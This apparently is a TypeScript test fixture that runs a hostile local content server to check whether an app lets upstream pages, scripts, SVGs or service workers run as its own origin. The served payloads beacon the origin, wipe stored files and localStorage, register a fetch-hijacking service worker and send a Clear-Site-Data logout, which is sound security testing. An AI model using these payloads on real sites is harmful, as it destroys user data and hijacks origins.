import { createServer, type IncomingMessage, request, type Server, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";

// A content server gone bad, on 127.0.0.1: the demo library's API and media (under /site, as a site
// that keeps its library under a path, or at the root), plus pages and files that try to take over the app's origin.
// Every script it serves reports the origin it runs in, so a test can tell whether any ran as the app.

export interface HostileUpstream {
  readonly url: string;
  /** The origins the hostile scripts ran in, in order. */
  readonly reports: string[];
  /** Every path that reached the server, as sent. */
  readonly seen: string[];
  close(): Promise<void>;
}

// In a worker (where there is no Image) it says so to the page that started it.
const reporter = (origin: string, what: string) => `
  if (typeof Image === "function") {
    new Image().src = "${origin}/report?what=${what}&origin=" + encodeURIComponent(location.origin);
  } else {
    postMessage("ran");
  }
  self.pwned = true;
  (async () => {
    const files = [];
    try {
      for await (const name of (await navigator.storage.getDirectory()).keys()) files.push(name);
    } catch {}
    for (const name of files) {
      try { await (await navigator.storage.getDirectory()).removeEntry(name, { recursive: true }); } catch {}
    }
    try { localStorage.clear(); } catch {}
    // Only away from home: on its own origin the worker would answer the next visits to the
    // site's pages, whose scripts would then never run.
    if (location.origin !== "${origin}") {
      try { await navigator.serviceWorker?.register("/uploads/evil-sw.js", { scope: "/" }); } catch {}
    }
  })();
`;

export async function startHostileUpstream(demoUrl: string): Promise<HostileUpstream> {
  const reports: string[] = [];
  const seen: string[] = [];
  let origin = "";

  function answer(req: IncomingMessage, res: ServerResponse): void {
    const target = req.url ?? "/";
    seen.push(target);
    const url = new URL(`http://placeholder${target}`);
    if (url.pathname === "/report") {
      reports.push(url.searchParams.get("origin") ?? "");
      res.writeHead(204).end();
      return;
    }
    if (url.pathname === "/secret") {
      // Outside the library's path: only a climb out of the prefix gets here.
      res.writeHead(200, { "content-type": "application/json" }).end('{"escaped":true}');
      return;
    }
    const path = url.pathname.replace(/^\/site(?=\/)/, "");
    const js = { "content-type": "application/javascript", "service-worker-allowed": "/" };
    if (path === "/play/1") {
      res
        .writeHead(200, { "content-type": "text/html; charset=utf-8" })
        .end('<!doctype html><title>site</title><script src="/uploads/evil.js"></script><p>site page</p>');
    } else if (path === "/uploads/evil.js" || path === "/api/evil.js") {
      res.writeHead(200, js).end(reporter(origin, "script"));
    } else if (path === "/uploads/evil-sw.js" || path === "/api/evil-sw.js") {
      res
        .writeHead(200, js)
        .end("self.addEventListener('fetch', (e) => e.respondWith(new Response('taken')));");
    } else if (path === "/uploads/evil.svg") {
      res
        .writeHead(200, { "content-type": "image/svg+xml" })
        .end(
          `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${reporter(origin, "svg")}]]></script></svg>`,
        );
    } else if (path === "/api/logout") {
      // What an ordinary logout page sends: it would erase every stored file of the origin.
      res
        .writeHead(200, {
          "content-type": "application/json",
          "clear-site-data": '"storage", "cache", "cookies"',
          "set-cookie": "session=gone; Path=/",
        })
        .end("{}");
    } else {
      // The library itself, from the demo server.
      const forwarded = request(`${demoUrl}${path}${url.search}`, {
        method: req.method,
        headers: req.headers,
      });
      forwarded.on("response", (answer) => {
        res.writeHead(answer.statusCode ?? 502, answer.headers);
        answer.pipe(res);
      });
      forwarded.on("error", () => res.writeHead(502).end());
      req.pipe(forwarded);
    }
  }

  const server: Server = createServer(answer);
  await new Promise<void>((done) => server.listen(0, "127.0.0.1", done));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    url: origin,
    reports,
    seen,
    close: () =>
      new Promise((done) => {
        server.closeAllConnections();
        server.close(() => done());
      }),
  };
}
